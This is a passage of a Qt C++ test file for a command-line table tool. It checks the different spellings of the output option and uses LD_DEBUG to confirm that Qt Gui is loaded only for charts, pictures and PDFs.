    QCOMPARE(result.exitCode, 1);
    QCOMPARE(contents(QStringLiteral("kept.xlsx")), QByteArray("old"));
}

void TestCliTables::tablesRunOnQtCore_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<bool>("gui");

    // gui false means libQt6Gui must not be loaded for this row.
    QTest::newRow("summary workbook")
        << QStringList{"summary", "e1.sc", "-o", "core.xlsx"} << false;
    QTest::newRow("compare table")
        << QStringList{"compare", "e1.sc", "e2.sc", "-o", "core.csv"} << false;
    QTest::newRow("compare workbook, --output=")
        << QStringList{"compare", "e1.sc", "e2.sc", "--output=core.xlsx"} << false;
    // The value glued to -o, with no space between them.
    QTest::newRow("trend workbook") << QStringList{"trend", "e1.sc", "-ocore.xlsx"} << false;
    QTest::newRow("trend chart") << QStringList{"trend", "e1.sc", "-o", "core.svg"} << true;
    // Every spelling of the output the parser takes, and "--" before the
    // command, which only leads to it.
    QTest::newRow("compare picture after a leading --")
        << QStringList{"--", "compare", "e1.sc", "e2.sc", "-o", "lead.png"} << true;
    // --o is taken as a long spelling of -o.
    QTest::newRow("compare picture, --o")
        << QStringList{"compare", "e1.sc", "e2.sc", "--o", "o.png"} << true;
    QTest::newRow("trend chart, --o=") << QStringList{"trend", "e1.sc", "--o=o.pdf"} << true;
    QTest::newRow("compare table, --o")
        << QStringList{"compare", "e1.sc", "e2.sc", "--o", "o.csv"} << false;
}

// Tables and workbooks of thousands of files need no fonts: Qt Gui is
// loaded only for what is drawn.
void TestCliTables::tablesRunOnQtCore()
{
    QFETCH(QStringList, arguments);
    QFETCH(bool, gui);

    QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
    // LD_DEBUG=files makes the glibc dynamic loader report each shared object it loads on standard
    // error, so libQt6Gui.so shows up there only if Qt Gui was loaded.
    environment.insert(QStringLiteral("LD_DEBUG"), QStringLiteral("files"));
    const Run result = run(arguments, environment);
    QCOMPARE(result.exitCode, 0);
    // Row by row: tables and workbooks must not load Qt Gui, while pictures, charts and PDFs must.
    QCOMPARE(result.err.contains("libQt6Gui.so"), gui);
    // Written, whichever spelling named it.
    for (const char *written :
         {"core.xlsx", "core.csv", "core.svg", "lead.png", "o.png", "o.pdf", "o.csv"}) {
        // endsWith lets "-ocore.xlsx", "--output=core.xlsx" and "--o=o.pdf" match the plain name,
        // so each spelling is checked against the file it should have written.
        if (arguments.last().endsWith(QLatin1String(written)))
            QVERIFY2(QFileInfo::exists(path(QLatin1String(written))), written);
    }
}

// QTEST_MAIN provides main, which runs the slots in declaration order; the moc include is needed
// because the Q_OBJECT class is declared in this .cpp.
QTEST_MAIN(TestCliTables)
#include "tst_cli_tables.moc"
